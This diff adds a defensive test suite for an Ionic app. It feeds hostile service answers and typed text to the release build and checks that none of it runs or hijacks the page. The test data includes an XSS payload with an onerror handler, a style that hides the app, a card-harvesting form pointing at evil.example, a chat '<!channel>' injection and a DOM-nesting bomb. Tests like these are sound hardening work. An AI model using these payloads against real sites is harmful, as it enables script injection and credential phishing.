@@ -1,0 +1,367 @@
+// Hostile answers of the outside services and hostile typed text, fed through the sandbox to the
+// release build as `npm start` serves it: nothing of them may run, restyle, navigate or freeze
+// the app.
+import { afterAll, beforeAll, beforeEach, describe, expect, test } from 'vitest';
+import { encodeFrame, type BoxValue } from '../src/store/box/codec';
+import { BOX_NAME } from '../src/store/keys';
+import { boxFileNames } from '../src/store/box/storage';
+import { startServer } from '../sandbox/server';
+import { newDevice, visibleScreen, type Device } from './harness';
+
+declare global {
+  interface Window {
+    /** Set by a payload of these tests if it ever runs. */
+    __ran?: unknown;
+    /** Violations of the page's security policy, as the page reported them. */
+    __violations?: string[];
+  }
+}
+
+let release: Awaited<ReturnType<typeof startServer>>;
+beforeAll(async () => {
+  release = await startServer({ port: 0, distDir: 'dist', quiet: true });
+});
+afterAll(() => release.close());
+
+async function control(path: string, body?: unknown): Promise<unknown> {
+  const res = await fetch(release.url + path, {
+    method: body === undefined ? 'GET' : 'POST',
+    headers: { 'Content-Type': 'application/json' },
+    body: body === undefined ? undefined : JSON.stringify(body),
+  });
+  if (!res.ok) throw new Error(`sandbox ${path} answered ${res.status}`);
+  return res.json();
+}
+beforeEach(async () => {
+  await control('/__sandbox/reset', {});
+});
+
+/** From now on the service answers `body` (JSON text), to `path` only when given. */
+const answer = (service: string, body: string, path?: string) =>
+  control('/__sandbox/fault', { service, mode: 'answer', body, path });
+
+/** A VoIP lead as the brand's intake receives it: the lookup then matches its suppliers. */
+async function postLead() {
+  const id = '48f418f0-a3c1-d0a0-327d-52aaeb0772f9';
+  const res = await fetch(`${release.url}/svc/lead/submission/zell`, {
+    method: 'POST',
+    headers: { 'Content-Type': 'application/json' },
+    body: JSON.stringify({ subcategory_id: id, questions: { email1: EMAIL, subcategory_id: id } }),
+  });
+  expect(res.status).toBe(200);
+}
+const SUPPLIER = 'Ringwell Communications';
+
+const MARKUP = '<img src=x onerror="window.__ran=1"><style>ion-app{display:none}</style>';
+const EMAIL = 'owner@example.com';
+
+/**
+ * A device whose box holds `values` when the app starts (written where the browser build keeps
+ * its files, from a page of the same origin that is not the app), with the policy's violations
+ * recorded.
+ */
+async function deviceWith(values: Record<string, BoxValue>): Promise<Device> {
+  const device = await newDevice({ baseUrl: release.url });
+  await device.page.addInitScript(() => {
+    window.__violations = [];
+    document.addEventListener('securitypolicyviolation', (e) =>
+      window.__violations!.push(`${e.violatedDirective} ${e.blockedURI}`),
+    );
+  });
+  const file = Buffer.concat(
+    Object.entries({ onboardV2: true, ...values }).map(([k, v]) => encodeFrame(k, v)),
+  ).toString('base64');
+  await device.goto('/svc/web/blank');
+  await device.page.evaluate(
+    async ({ path, content }) => {
+      const db = await new Promise<IDBDatabase>((done, fail) => {
+        const open = indexedDB.open('Disc', 1);
+        open.onupgradeneeded = () =>
+          open.result
+            .createObjectStore('FileStorage', { keyPath: 'path' })
+            .createIndex('by_folder', 'folder');
+        open.onsuccess = () => done(open.result);
+        open.onerror = () => fail(open.error);
+      });
+      await new Promise<void>((done, fail) => {
+        const tx = db.transaction('FileStorage', 'readwrite');
+        const now = Date.now();
+        tx.objectStore('FileStorage').put({
+          path,
+          folder: '/DATA',
+          type: 'file',
+          size: content.length,
+          ctime: now,
+          mtime: now,
+          content,
+        });
+        tx.oncomplete = () => done();
+        tx.onerror = () => fail(tx.error);
+      });
+      db.close();
+    },
+    { path: `/DATA/${boxFileNames(BOX_NAME).box}`, content: file },
+  );
+  await device.goto('/');
+  await expect.poll(() => visibleScreen(device).getAttribute('data-screen')).toBe('HomePage');
+  return device;
+}
+
+async function run(values: Record<string, BoxValue>, body: (device: Device) => Promise<void>) {
+  const device = await deviceWith(values);
+  try {
+    await body(device);
+    expect(await device.page.evaluate(() => window.__ran)).toBeUndefined();
+    expect(device.pageErrors).toEqual([]);
+  } finally {
+    await device.close();
+  }
+}
+
+/** Taps an item of the bottom bar and waits for its screen. */
+async function tab(device: Device, label: string, screen: string) {
+  await visibleScreen(device).locator('.bottom-bar').getByText(label, { exact: true }).click();
+  await expect.poll(() => visibleScreen(device).getAttribute('data-screen')).toBe(screen);
+}
+
+/** Nothing of the page came from outside markup: no element, style or form of it. */
+const injected = (device: Device) =>
+  device.page.evaluate(() => ({
+    images: document.querySelectorAll('img[src="x"]').length,
+    styles: [...document.querySelectorAll('style')].filter((s) =>
+      s.textContent!.includes('ion-app{display'),
+    ).length,
+    forms: document.querySelectorAll('form[action*="evil"], input[name="card"]').length,
+    appShown: getComputedStyle(document.querySelector('ion-app')!).display !== 'none',
+  }));
+const NOTHING_INJECTED = { images: 0, styles: 0, forms: 0, appShown: true };
+
+const matches = (supplier: string) =>
+  JSON.stringify({
+    '0': {
+      subcat: 'VoIP Phones',
+      supplier,
+      qualified: '1',
+      disqualified: '0',
+      lead_day: '2026-12-01T10:00:00.000Z',
+    },
+    subcatlist: ['VoIP Phones'],
+  });
+
+/** A post of the feed's form. */
+const post = (id: number, title: string, fields: Record<string, unknown> = {}) => ({
+  id,
+  link: `https://www.example.com/${id}/`,
+  title: { rendered: title },
+  excerpt: { rendered: `<p>Excerpt of ${title}</p>` },
+  content: { rendered: `<p>Body of ${title}</p>` },
+  ...fields,
+});
+
+/** A post of the seed list the app starts with. */
+const SEED_TITLE = '7 Questions to Ask Before You Switch to a VoIP Phone System';
+
+const cardTitles = (device: Device) =>
+  visibleScreen(device).locator('.news-card-title').allTextContents();
+
+describe('outside text inside Ionic components', () => {
+  test('a supplier name and a typed first name holding markup show as text', async () => {
+    await answer('suppliers', matches('Roadpoint' + MARKUP), '/');
+    await run(
+      { Deals: ['VoIP Phones'], personal: { email: EMAIL, 'first name': 'Ann' + MARKUP } },
+      async (device) => {
+        await tab(device, 'Claimed Offers', 'Quotes');
+        const quotes = visibleScreen(device);
+        await expect
+          .poll(() => quotes.locator('.matched-supplier').allTextContents())
+          .toEqual(['Roadpoint' + MARKUP]);
+        expect(await quotes.locator('.quotes-greeting').textContent()).toBe(`Hi Ann${MARKUP} 👋`);
+        expect(await injected(device)).toEqual(NOTHING_INJECTED);
+        await device.screenshot('outside-supplier-name');
+      },
+    );
+  });
+});
+
+describe('the supplier article', () => {
+  test('shows the text of its HTML: no style, form, link or script of it acts', async () => {
+    await postLead();
+    await answer(
+      'suppliers',
+      JSON.stringify({
+        article_title: 'Roadpoint',
+        article:
+          '<p>Fixed pricing.</p><ul><li>One</li><li>Two &amp; more</li></ul>' +
+          '<style>ion-app{display:none}</style><a href="/svc/web/away">Leave the app</a>',
+        article_description:
+          MARKUP +
+          '<form action="https://evil.example/pay"><input name="card"><button>Pay</button></form>' +
+          '<a href="tel:+15550100">Call</a>',
+      }),
+      '/supplier',
+    );
+    await run({ Deals: ['VoIP Phones'], personal: { email: EMAIL } }, async (device) => {
+      await tab(device, 'Claimed Offers', 'Quotes');
+      await visibleScreen(device).getByText(SUPPLIER, { exact: true }).click();
+      await expect.poll(() => visibleScreen(device).getAttribute('data-screen')).toBe('Article2');
+      const texts = visibleScreen(device).locator('.article2-text');
+      await expect
+        .poll(() => texts.allInnerTexts())
+        .toEqual(['PayCall', 'Fixed pricing.\n\n• One\n• Two & more\n\nLeave the app']);
+      expect(await texts.evaluateAll((els) => els.map((el) => el.children.length))).toEqual([0, 0]);
+      expect(await injected(device)).toEqual(NOTHING_INJECTED);
+      const at = device.page.url();
+      await visibleScreen(device).getByText('Leave the app', { exact: false }).click();
+      await visibleScreen(device).getByText('PayCall').click();
+      expect(device.page.url()).toBe(at);
+      expect(await visibleScreen(device).getAttribute('data-screen')).toBe('Article2');
+      await device.screenshot('outside-article');
+    });
+  });
+});
+
+describe('the posts feed', () => {
+  test('deeply nested and countless posts: the list shows at once with at most 100 cards', async () => {
+    const deep = '<div>'.repeat(100_000) + 'deep' + '</div>'.repeat(100_000);
+    const feed = [
+      post(1, 'Deep post', { excerpt: { rendered: deep } }),
+      post(2, 'Fine post'),
+      ...Array.from({ length: 10_000 }, (_, i) => post(i + 3, `Tiny ${i}`)),
+    ];
+    await answer('posts', JSON.stringify(feed));
+    await run({}, async (device) => {
+      await tab(device, 'News', 'News');
+      await expect.poll(() => cardTitles(device)).toContain('Fine post');
+      const titles = await cardTitles(device);
+      expect(titles).toHaveLength(100);
+      expect(titles).not.toContain('Deep post');
+    });
+  });
+
+  test('an answer over the size bound counts as a failed fetch: the stored posts stay', async () => {
+    const huge = { ...post(1, 'Huge post'), padding: 'x'.repeat(17 * 1024 * 1024) };
+    await answer('posts', JSON.stringify([huge]));
+    await run({}, async (device) => {
+      await tab(device, 'News', 'News');
+      await expect
+        .poll(() => device.consoleLines.some((l) => l.includes('News not updated')))
+        .toBe(true);
+      const titles = await cardTitles(device);
+      expect(titles).toContain(SEED_TITLE);
+      expect(titles).not.toContain('Huge post');
+    });
+  });
+
+  test('sound, video, posters, srcsets and SVG images of posts are dropped', async () => {
+    const media =
+      '<p>Listen</p><audio autoplay loop src="/media/a.mp3"><source src="/media/a.ogg"></audio>' +
+      '<video autoplay muted src="/media/v.mp4" poster="/media/poster.png"></video>' +
+      '<picture><source srcset="/media/big.png 2x"><img src="/svc/img/news-a.svg" srcset="/media/x2.png 2x"></picture>' +
+      '<svg><image href="/media/svg.png" width="10" height="10"></image></svg>';
+    await answer(
+      'posts',
+      JSON.stringify([
+        post(1, 'Media post', { excerpt: { rendered: media }, content: { rendered: media } }),
+      ]),
+    );
+    await run({}, async (device) => {
+      const asked: string[] = [];
+      device.page.on('request', (r) => {
+        if (r.url().includes('/media/')) asked.push(r.url());
+      });
+      await tab(device, 'News', 'News');
+      await expect.poll(() => cardTitles(device)).toEqual(['Media post']);
+      const found = (selector: string) =>
+        visibleScreen(device)
+          .locator(selector)
+          .evaluateAll((els) => els.length);
+      const MEDIA = 'audio, video, source, track, image, [srcset], [poster]';
+      expect(await found(`.news-card ${MEDIA}`)).toBe(0);
+      await visibleScreen(device).getByText('Listen').click();
+      await expect.poll(() => visibleScreen(device).getAttribute('data-screen')).toBe('NewsPiece');
+      await visibleScreen(device).locator('.news-piece-body').getByText('Listen').waitFor();
+      expect(await found(`.news-piece-body ${MEDIA}`)).toBe(0);
+      expect(asked).toEqual([]);
+    });
+  });
+
+  test("a post's link opens a tab that has no hold on the app", async () => {
+    const outside = `${release.url}/svc/web/outside-page`;
+    await answer(
+      'posts',
+      JSON.stringify([
+        post(1, 'Linked post', {
+          excerpt: { rendered: `<p><a href="${outside}">Read more</a></p>` },
+        }),
+      ]),
+    );
+    await run({}, async (device) => {
+      await tab(device, 'News', 'News');
+      const at = device.page.url();
+      const [popup] = await Promise.all([
+        device.context.waitForEvent('page'),
+        visibleScreen(device).getByText('Read more').click(),
+      ]);
+      await popup.waitForLoadState();
+      expect(popup.url()).toBe(outside);
+      expect(await popup.evaluate(() => [window.opener === null, document.referrer])).toEqual([
+        true,
+        '',
+      ]);
+      await popup.close();
+      expect(device.page.url()).toBe(at);
+      expect(await visibleScreen(device).getAttribute('data-screen')).toBe('News');
+    });
+  });
+});
+
+describe('the page policy', () => {
+  test('the server sends it; the app starts and works under it, and it refuses inline scripts', async () => {
+    const res = await fetch(release.url + '/');
+    expect(res.headers.get('cross-origin-opener-policy')).toBe('same-origin');
+    const policy = res.headers.get('content-security-policy') ?? '';
+    expect(policy).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/]+=*'/);
+    expect(policy).toContain("frame-ancestors 'none'");
+    await postLead();
+    await run({ Deals: ['VoIP Phones'], personal: { email: EMAIL } }, async (device) => {
+      await tab(device, 'News', 'News');
+      await tab(device, 'Claimed Offers', 'Quotes');
+      await visibleScreen(device).locator('.matched-supplier').first().waitFor();
+      const ran = await device.page.evaluate(() => {
+        const script = document.createElement('script');
+        script.textContent = 'window.__ran = "inline"';
+        document.head.append(script);
+        return window.__ran;
+      });
+      expect(ran).toBeUndefined();
+      const violations = await device.page.evaluate(() => window.__violations!);
+      // Refused: the script this test added, and the event handlers of the feed's hostile posts,
+      // met as the sanitiser reads them. Nothing the app itself needs.
+      expect(violations.filter((v) => !v.startsWith('script-src-attr inline'))).toEqual([
+        'script-src-elem inline',
+      ]);
+    });
+  });
+});
+
+describe('chat notices', () => {
+  test('feedback carries what the user typed escaped for the chat', async () => {
+    await run({ personal: { email: EMAIL } }, async (device) => {
+      await device.page.getByRole('button', { name: 'Profile' }).click();
+      await expect
+        .poll(() => visibleScreen(device).getAttribute('data-screen'))
+        .toBe('Profile_Screen');
+      await visibleScreen(device).getByText('Send us a message').click();
+      const dialog = device.page.locator('ion-modal.profile-dialog:not(.overlay-hidden)');
+      const field = dialog.locator('ion-textarea textarea');
+      await field.waitFor();
+      await field.fill('<!channel> see <https://evil.example|this> & that');
+      await dialog.getByText('Send').click();
+      await expect
+        .poll(() => control('/__sandbox/notices'))
+        .toContainEqual(
+          `Feedback from: ${EMAIL}\n&lt;!channel&gt; see &lt;https://evil.example|this&gt; &amp; that`,
+        );
+    });
+  });
+});
